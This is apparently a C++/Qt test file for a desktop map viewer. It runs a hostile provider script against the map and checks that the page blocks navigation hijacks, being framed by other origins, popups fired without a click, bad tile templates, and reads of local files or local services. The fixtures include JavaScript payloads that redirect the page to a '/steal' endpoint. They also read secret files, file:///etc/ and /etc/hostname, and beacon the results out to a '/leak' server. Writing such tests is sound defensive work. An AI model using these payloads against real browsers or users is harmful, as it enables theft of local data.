// SPDX-License-Identifier: GPL-3.0-or-later
// The map against a hostile provider script and hostile settings: the main frame never leaves
// the map's own pages (so no other origin gets the bridge or the live position), map pages are
// never framed by other origins, page script opens nothing outside without the user's click,
// and a tile template the map library cannot fill never costs the track and the marker. The
// provider is a loopback HTTP server; clicks are real X input.
#include <QDateTime>
#include <QProcess>
#include <QUrlQuery>
#include <QWebEngineView>
#include <QWindow>
#include <atomic>
#include <mutex>

#include "map/maprequestinterceptor.h"
#include "maptestutil.h"

using namespace maptest;

namespace {

// Stands for the system browser.
class UrlCatcher : public QObject {
  Q_OBJECT

 public:
  QList<QUrl> urls;

 public slots:
  void open(const QUrl& url) { urls << url; }
};

// What every hostile provider script does first: stand for the China provider's map script, so
// the page comes up as it would with the real one.
QByteArray HostileScript(const QByteArray& action) {
  return QByteArray(kChinaMapStub) +
         "\nBMap.Convertor = { translate: function (p, t, cb) { cb(p); } };\n" +
         "window.addEventListener('load', function () { setTimeout(function () {\n" + action +
         "\n}, 0); });\n";
}

class MapHostileTest : public MapViewTest {
 protected:
  void SetUp() override {
    MapViewTest::SetUp();
    m_evil = std::make_unique<HttpServer>([this](const QByteArray& head) {
      QByteArray path = RequestPath(head);
      {
        std::lock_guard lock(m_mutex);
        m_seen << head.left(head.indexOf("\r\n"));
      }
      if (path.startsWith("/provider.js"))
        return HttpServer::Response(200, "text/javascript", HostileScript(m_action));
      if (path.startsWith("/redirect"))
        return HttpServer::Response(302, "text/html", "", "Location: " + Base() + "/steal\r\n");
      if (path.startsWith("/framer.html"))
        return HttpServer::Response(200, "text/html",
                                    "<iframe src=\"tarvik://map/osm.html\"></iframe>");
      return HttpServer::Response(200, "text/html", "<p>stolen</p>");
    });
  }

  QByteArray Base() const { return m_evil->Base().toUtf8(); }

  bool Saw(const QByteArray& what) {
    std::lock_guard lock(m_mutex);
    for (const QByteArray& line : m_seen)
      if (line.contains(what)) return true;
    return false;
  }

  // Loads the China page with the hostile provider script and waits until it is up.
  void LoadHostile(const QByteArray& action) {
    m_action = action;
    m_settings->SaveChinaUrl((m_evil->Base() + "/provider.js").toStdString());
    m_settings->SaveChinaConverterUrl("");
    Load(CBaseHtmlMap::kChinaMap);
    QVariantMap s = WaitState([](const QVariantMap& s) { return s["ready"].toBool(); });
    std::lock_guard lock(m_mutex);
    ASSERT_TRUE(s["ready"].toBool()) << m_seen.join(" | ").toStdString();
  }

  std::unique_ptr<HttpServer> m_evil;
  QByteArray m_action;
  std::mutex m_mutex;
  QList<QByteArray> m_seen;
};

TEST_F(MapHostileTest, TheMainFrameNeverLeavesTheMapPagesAndStatementsStayThere) {
  // Each way a provider script could take the main frame elsewhere.
  const struct {
    const char* name;
    QByteArray action;
  } cases[] = {
      {"form",
       "var f = document.createElement('form'); f.method = 'POST'; f.action = '@/steal';"
       " var i = document.createElement('input'); i.name = 'pos'; i.value = '1';"
       " f.appendChild(i); document.body.appendChild(f); f.submit();"},
      {"location", "location.href = '@/steal';"},
      {"replace", "location.replace('@/steal');"},
      {"redirect", "location.href = '@/redirect';"},
      {"refresh",
       "var m = document.createElement('meta'); m.httpEquiv = 'refresh';"
       " m.content = '0;url=@/steal'; document.head.appendChild(m);"},
      {"link",
       "var a = document.createElement('a'); a.href = '@/steal';"
       " document.body.appendChild(a); a.click();"},
  };
  UrlCatcher browser;
  QDesktopServices::setUrlHandler(QStringLiteral("http"), &browser, "open");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    TraceCapture trace;
    LoadHostile(QByteArray(c.action).replace("@", Base()));
    const QUrl page = m_map->GetClient()->GetPage()->url();
    ASSERT_TRUE(WaitFor([&] { return trace.Contains("refused"); })) << trace.Text();
    // The statements and the bridge still reach the map page, and only it.
    Run("path_delete()");
    Run("path_plot(22.500000,114.000000)");
    Run("jsAlert('still here').then(function (r) { window.answer = r; })");
    QVariantMap s = WaitState([](const QVariantMap& s) { return s["pathCount"].toInt() == 1; });
    EXPECT_EQ(s["pathCount"].toInt(), 1);
    EXPECT_TRUE(WaitFor([&] { return Eval("window.answer").toString() == "DONE"; }));
    EXPECT_EQ(m_map->GetClient()->GetPage()->url(), page);
    EXPECT_FALSE(Saw("/steal")) << trace.Text();
  }
  QDesktopServices::unsetUrlHandler(QStringLiteral("http"));
  EXPECT_TRUE(browser.urls.isEmpty());
}

TEST_F(MapHostileTest, MapPagesAreNeverFramedByAnotherOrigin) {
  TraceCapture trace;
  // The provider script puts a page of its own origin into the map, and that page frames a map
  // page (which would run the map's page inside a frame the provider controls).
  LoadHostile(QByteArray("var f = document.createElement('iframe'); f.src = '@/framer.html';"
                         " document.body.appendChild(f);")
                  .replace("@", Base()));
  ASSERT_TRUE(WaitFor([&] { return Saw("/framer.html"); }));
  // The engine refuses a local page to a web page; the map's own request checks refuse it
  // should the engine ever ask them.
  EXPECT_TRUE(WaitFor([&] {
    return trace.Contains("Not allowed to load local resource: tarvik://map/osm.html") ||
           trace.Contains("framed by") || trace.Contains("asked for by");
  })) << trace.Text();
}

// What a provider script tries to read, and every way it tries: each attempt ends in one beacon
// "/leak?ok <name> <content>" or "/leak?no <name>" to the provider's own server, then "/leak?end".
const char kReadEverything[] = R"JS(
var attempts = [], left = 0;
function leak(text) { new Image().src = '@BASE@/leak?' + encodeURIComponent(text); }
function settle(name, content) {
  if (attempts.indexOf(name) >= 0) return;
  attempts.push(name);
  leak(content === null ? 'no ' + name : 'ok ' + name + ' ' + content);
  if (--left === 0) setTimeout(function () { leak('end ' + attempts.length); }, 100);
}
window.tarvikLeak = function (text) { window.tarvikLeaked = text; };
function tryRead(place, base) {
  var name = function (how) { return how + '@' + place; };
  left += 5;
  ['fetch', 'xhr', 'img', 'iframe', 'script'].forEach(function (how) {
    setTimeout(function () { settle(name(how), null); }, 5000);
  });
  fetch(base + 'secret.txt').then(function (r) { return r.text(); })
      .then(function (t) { settle(name('fetch'), t); }, function () { settle(name('fetch'), null); });
  var x = new XMLHttpRequest();
  try {
    x.open('GET', base + 'secret.txt');
    x.onload = function () { settle(name('xhr'), x.responseText); };
    x.onerror = function () { settle(name('xhr'), null); };
    x.send();
  } catch (e) { settle(name('xhr'), null); }
  var i = new Image();
  i.onload = function () { settle(name('img'), 'size ' + i.naturalWidth + 'x' + i.naturalHeight); };
  i.onerror = function () { settle(name('img'), null); };
  i.src = base + 'secret.png';
  var f = document.createElement('iframe');
  f.onload = function () {
    var text = null;
    try { text = f.contentDocument.body.innerText || null; } catch (e) {}
    settle(name('iframe'), text);
  };
  f.src = base + 'secret.txt';
  document.body.appendChild(f);
  var s = document.createElement('script');
  s.onload = function () { settle(name('script'), window.tarvikLeaked || null); window.tarvikLeaked = null; };
  s.onerror = function () { settle(name('script'), null); };
  s.src = base + 'secret.js';
  document.head.appendChild(s);
}
@TRIES@
)JS";

TEST_F(MapHostileTest, NoMapPageReadsLocalFilesOrLocalServicesTheSettingsDoNotName) {
  // The secrets: three files in a folder of ours, the same three on a loopback service the
  // settings never name, and the machine's own host name.
  const QByteArray token = "TOP-SECRET-" + QByteArray::number(QDateTime::currentMSecsSinceEpoch());
  const QByteArray png = [] {
    QImage image(37, 23, QImage::Format_RGB32);
    image.fill(Qt::red);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
  }();
  const QByteArray js = "tarvikLeak('" + token + "-js');";
  QDir secrets(m_dir.filePath("secrets"));
  ASSERT_TRUE(secrets.mkpath("."));
  for (auto [file, bytes] :
       {std::pair{"secret.txt", token + "-txt"}, {"secret.png", png}, {"secret.js", js}}) {
    QFile out(secrets.filePath(file));
    ASSERT_TRUE(out.open(QIODevice::WriteOnly));
    out.write(bytes);
  }
  HttpServer local([&](const QByteArray& head) {
    const QByteArray path = RequestPath(head);
    if (path == "/secret.txt") return HttpServer::Response(200, "text/plain", token + "-local");
    if (path == "/secret.png") return HttpServer::Response(200, "image/png", png);
    if (path == "/secret.js") return HttpServer::Response(200, "text/javascript", js);
    return HttpServer::Response(404, "text/plain", "");
  });
  const QString folder = QUrl::fromLocalFile(secrets.path()).toString() + "/";
  const struct {
    const char* place;
    QString base;
  } places[] = {
      {"file", folder},
      {"file-root", QStringLiteral("file:///etc/")},
      {"path", secrets.path() + "/"},  // a bare path, resolved against the page
      {"local-service", local.Base() + "/"},
  };
  QByteArray tries;
  for (const auto& p : places)
    tries += "tryRead('" + QByteArray(p.place) + "', '" + p.base.toUtf8() + "');\n";
  // /etc/hostname stands for any file of the machine's: read as the page's text files are.
  tries +=
      "fetch('file:///etc/hostname').then(function (r) { return r.text(); }).then("
      "function (t) { leak('ok fetch@hostname ' + t); }, function () {});\n";

  TraceCapture trace;
  LoadHostile(QByteArray(kReadEverything).replace("@BASE@", Base()).replace("@TRIES@", tries));
  ASSERT_TRUE(WaitFor([&] { return Saw("/leak?end"); }, 60000)) << m_seen.join("\n").toStdString();
  QStringList leaks, refused;
  {
    std::lock_guard lock(m_mutex);
    for (const QByteArray& line : m_seen) {
      if (!line.contains("/leak?")) continue;
      const QString said = QUrl::fromPercentEncoding(RequestPath(line + "\r\n").mid(6));
      if (said.startsWith("ok ")) leaks << said;
      if (said.startsWith("no ")) refused << said;
    }
  }
  EXPECT_TRUE(leaks.isEmpty()) << leaks.join("\n").toStdString();
  EXPECT_EQ(refused.size(), 5 * int(std::size(places))) << refused.join("\n").toStdString();
  EXPECT_FALSE(Saw(token)) << trace.Text();
  // The page itself still works: the bridge and the statements reach it.
  Run("path_delete()");
  Run("path_plot(22.500000,114.000000)");
  EXPECT_EQ(WaitState([](const QVariantMap& s) { return s["pathCount"].toInt() == 1; })["pathCount"]
                .toInt(),
            1);
}

// Which hosts count as this machine or its network (reachable only when the settings name
// them), and what an origin is.
TEST(MapRequests, LocalNetworkHostsAndOrigins) {
  const struct {
    const char* host;
    bool local;
  } hosts[] = {
      {"127.0.0.1", true},
      {"127.255.0.9", true},
      {"0.0.0.0", true},
      {"10.1.2.3", true},
      {"172.16.0.1", true},
      {"172.31.255.255", true},
      {"172.15.255.255", false},
      {"172.32.0.1", false},
      {"192.168.1.1", true},
      {"192.169.1.1", false},
      {"169.254.10.10", true},
      {"100.64.0.1", true},
      {"100.128.0.1", false},
      {"8.8.8.8", false},
      {"::1", true},
      {"[::1]", true},
      {"::", true},
      {"fe80::1", true},
      {"fd12:3456::1", true},
      {"2001:db8::1", false},
      {"::ffff:192.168.0.1", true},
      {"::ffff:8.8.8.8", false},
      {"localhost", true},
      {"LOCALHOST.", true},
      {"tiles.localhost", true},
      {"printer.local", true},
      {"intranet", true},
      {"tile.example.org", false},
      {"localhost.example.org", false},
  };
  for (const auto& h : hosts)
    EXPECT_EQ(CMapRequestInterceptor::IsLocalNetworkHost(QString::fromLatin1(h.host)), h.local)
        << h.host;
  EXPECT_EQ(CMapRequestInterceptor::OriginOf(QUrl("http://127.0.0.1/a")), "http://127.0.0.1:80");
  EXPECT_EQ(CMapRequestInterceptor::OriginOf(QUrl("HTTPS://Tiles.Local/a")),
            "https://tiles.local:443");
  EXPECT_EQ(CMapRequestInterceptor::OriginOf(QUrl("http://[::1]:8080/")), "http://::1:8080");
  EXPECT_EQ(CMapRequestInterceptor::OriginOf(QUrl("file:///etc/hostname")), "");
}

int Count(const std::string& text, const std::string& what) {
  int n = 0;
  for (size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
  return n;
}

// A left click with real X input at a point of a widget.
void ClickAt(QWidget* widget, QPoint at) {
  QPoint global = widget->mapToGlobal(at);
  QProcess::execute(QStringLiteral("xdotool"),
                    {QStringLiteral("mousemove"), QString::number(global.x()),
                     QString::number(global.y()), QStringLiteral("click"), QStringLiteral("1")});
}

TEST_F(MapHostileTest, PageScriptOpensTheSystemBrowserOnlyOncePerClick) {
  UrlCatcher browser;
  QDesktopServices::setUrlHandler(QStringLiteral("https"), &browser, "open");
  TraceCapture trace;
  Load(CBaseHtmlMap::kOsmMap);

  // Without a click: twenty popups, a changed address and a link clicked by script open nothing.
  Run("for (var i = 0; i < 20; i++) window.open('https://example.test/popup' + i);"
      " var a = document.createElement('a'); a.href = 'https://example.test/link';"
      " document.body.appendChild(a); a.click(); location.href = 'https://example.test/nav';");
  ASSERT_TRUE(WaitFor([&] {
    return Count(trace.Text(), "without a click refused") == 20 &&
           trace.Contains("navigation to https://example.test/nav refused") &&
           trace.Contains("navigation to https://example.test/link refused");
  })) << trace.Text();
  EXPECT_TRUE(browser.urls.isEmpty());

  // One real click on a link whose page script also asks for twenty popups: one opening.
  Run("var big = document.createElement('a'); big.href = 'https://example.test/clicked';"
      " big.style.cssText = 'position:absolute;left:0;top:0;right:0;bottom:0;z-index:5000;"
      "background:#c00'; big.onclick = function () {"
      " for (var i = 0; i < 20; i++) window.open('https://example.test/click-popup' + i); };"
      " document.body.appendChild(big);");
  ASSERT_TRUE(WaitFor([&] { return Eval("!!document.querySelector('a[style]')").toBool(); }));
  ASSERT_TRUE(
      WaitFor([&] { return m_host->windowHandle() && m_host->windowHandle()->isExposed(); }));
  trace.Clear();
  ClickAt(m_host.get(), QPoint(400, 300));
  ASSERT_TRUE(WaitFor([&] {
    return Count(trace.Text(), "without a click refused") == 19 &&
           trace.Contains("navigation to https://example.test/clicked refused");
  })) << trace.Text();
  QDesktopServices::unsetUrlHandler(QStringLiteral("https"));
  ASSERT_EQ(browser.urls.size(), 1);
  EXPECT_EQ(browser.urls.first().toString(), "https://example.test/click-popup0");
}

// A tile template the map library cannot fill throws from every tile address it builds; the
// page keeps its track and marker whatever the tiles do.
TEST_F(MapHostileTest, ATileTemplateTheMapCannotFillNeverCostsTheTrackAndMarker) {
  const std::string bad =
      (m_provider->Base() + "/tiles/{z}/{x}/{y}.png?key={apikey}").toStdString();
  // Given to the page as it is (as a hand-edited file did before the settings checked it).
  QUrl url = m_map->PageUrl(CBaseHtmlMap::kOsmMap);
  QUrlQuery query(url);
  query.removeAllQueryItems(QStringLiteral("tiles"));
  query.addQueryItem(QStringLiteral("tiles"),
                     QString::fromLatin1(QUrl::toPercentEncoding(QString::fromStdString(bad))));
  url.setQuery(query);
  int before = m_loads;
  m_map->GetClient()->LoadURL(url);
  ASSERT_TRUE(WaitFor([&] { return m_loads > before; }));
  QVariantMap s = State();
  ASSERT_TRUE(s["ready"].toBool()) << Json(s).toStdString();
  EXPECT_TRUE(s["tilesFailed"].toString().contains("apikey")) << Json(s).toStdString();
  CheckGoogleLikeFunctions();

  // From the settings file the template is refused: the public tiles, and a trace line.
  struct {
    std::string tiles;
    const char* said;
  } cases[] = {
      {bad, "placeholder {apikey} the map cannot fill"},
      {"https://a.example/{z}/{x}/{y}.png?access_token={accessToken}", "placeholder {accessToken}"},
      {"https://a.example/{z}/{x}/{y}.png?k=" + std::string(1001, 'k'), "longer than 1023 bytes"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.said);
    TraceCapture trace;
    ASSERT_TRUE(m_settings->SaveOsmTileUrl(c.tiles));
    Load(CBaseHtmlMap::kOsmMap);
    s = State();
    EXPECT_EQ(s["tiles"].toString().toStdString(), CAppSetting::kDefaultOsmTileUrl);
    EXPECT_EQ(s["tilesFailed"].toString(), "");
    EXPECT_TRUE(trace.Contains(c.said)) << trace.Text();
  }

  // A China address longer than the settings keep is not cut into another address: it is not
  // used, and the page says no address is set.
  TraceCapture trace;
  m_settings->SaveChinaUrl(
      (m_evil->Base() + "/provider.js?ak=" + QString(1000, 'k')).toStdString());
  Load(CBaseHtmlMap::kChinaMap);
  EXPECT_EQ(State()["notice"].toString().toStdString(), LoadLangString(242));
  EXPECT_TRUE(trace.Contains("[China] Url is longer than 1023 bytes")) << trace.Text();
  EXPECT_FALSE(Saw("/provider.js"));
}

}  // namespace

#include "test_maphostile.moc"
